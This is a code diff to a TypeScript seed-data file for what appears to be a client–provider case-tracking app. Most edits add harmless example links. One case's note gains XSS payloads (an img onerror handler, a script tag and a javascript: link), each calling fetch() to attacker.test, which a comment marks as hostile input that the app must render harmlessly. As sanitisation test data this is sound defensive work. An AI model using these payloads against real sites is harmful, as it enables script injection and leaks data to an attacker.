@@ -156,7 +156,7 @@ const CASES: readonly SeedCase[] = [
       { by: 'client', text: "I have uploaded the landlord's draft. The rent review clause worries me most." },
       {
         by: 'provider',
-        text: '<p>Thank you. I have marked three points:</p><ol><li>Rent review is <strong>uncapped</strong></li><li>Service charges are open-ended</li><li>No break clause yet</li></ol>',
+        text: '<p>Thank you. I have marked three points:</p><ol><li>Rent review is <strong>uncapped</strong></li><li>Service charges are open-ended</li><li>No break clause yet</li></ol><p>Our <a href="https://example.com/guides/lease-checklist">lease checklist</a> explains each one.</p>',
       },
       { by: 'client', text: 'Could we ask for a cap of 5% per year?' },
     ],
@@ -168,7 +168,13 @@ const CASES: readonly SeedCase[] = [
     status: 'inProgress',
     daysAgo: 6,
     title: 'VAT registration',
-    note: '<p>Register the company for VAT and set up <em>quarterly returns</em>.</p>',
+    // Hostile markup, as a careless or malicious writer could leave it: the app must show it
+    // harmless (no script runs, no request leaves for the attacker's address).
+    note:
+      '<p>Register the company for VAT and set up <em>quarterly returns</em>.</p>' +
+      "<img src=x onerror=\"alert('img');fetch('http://attacker.test/img')\">" +
+      "<script>alert('script');fetch('http://attacker.test/script')</script>" +
+      '<p><a href="javascript:fetch(\'http://attacker.test/link\')">Open the tax portal</a></p>',
     comments: [
       { by: 'provider', text: 'Please send the trade licence and the last twelve months of sales.' },
       { by: 'client', text: 'Sent by e-mail this morning.' },
@@ -181,7 +187,7 @@ const CASES: readonly SeedCase[] = [
     status: 'inProgress',
     daysAgo: 3,
     title: 'Brand identity refresh',
-    note: '<p>A fresh logo and colour palette for the shop, keeping the <strong>blue</strong> we are known for.</p>',
+    note: '<p>A fresh logo and colour palette for the shop, keeping the <strong>blue</strong> we are known for. See the <a href="https://example.com/brand">current brand guide</a>.</p>',
     comments: [
       { by: 'provider', text: '<p>First sketches are ready: <em>three directions</em> to choose from.</p>' },
     ],
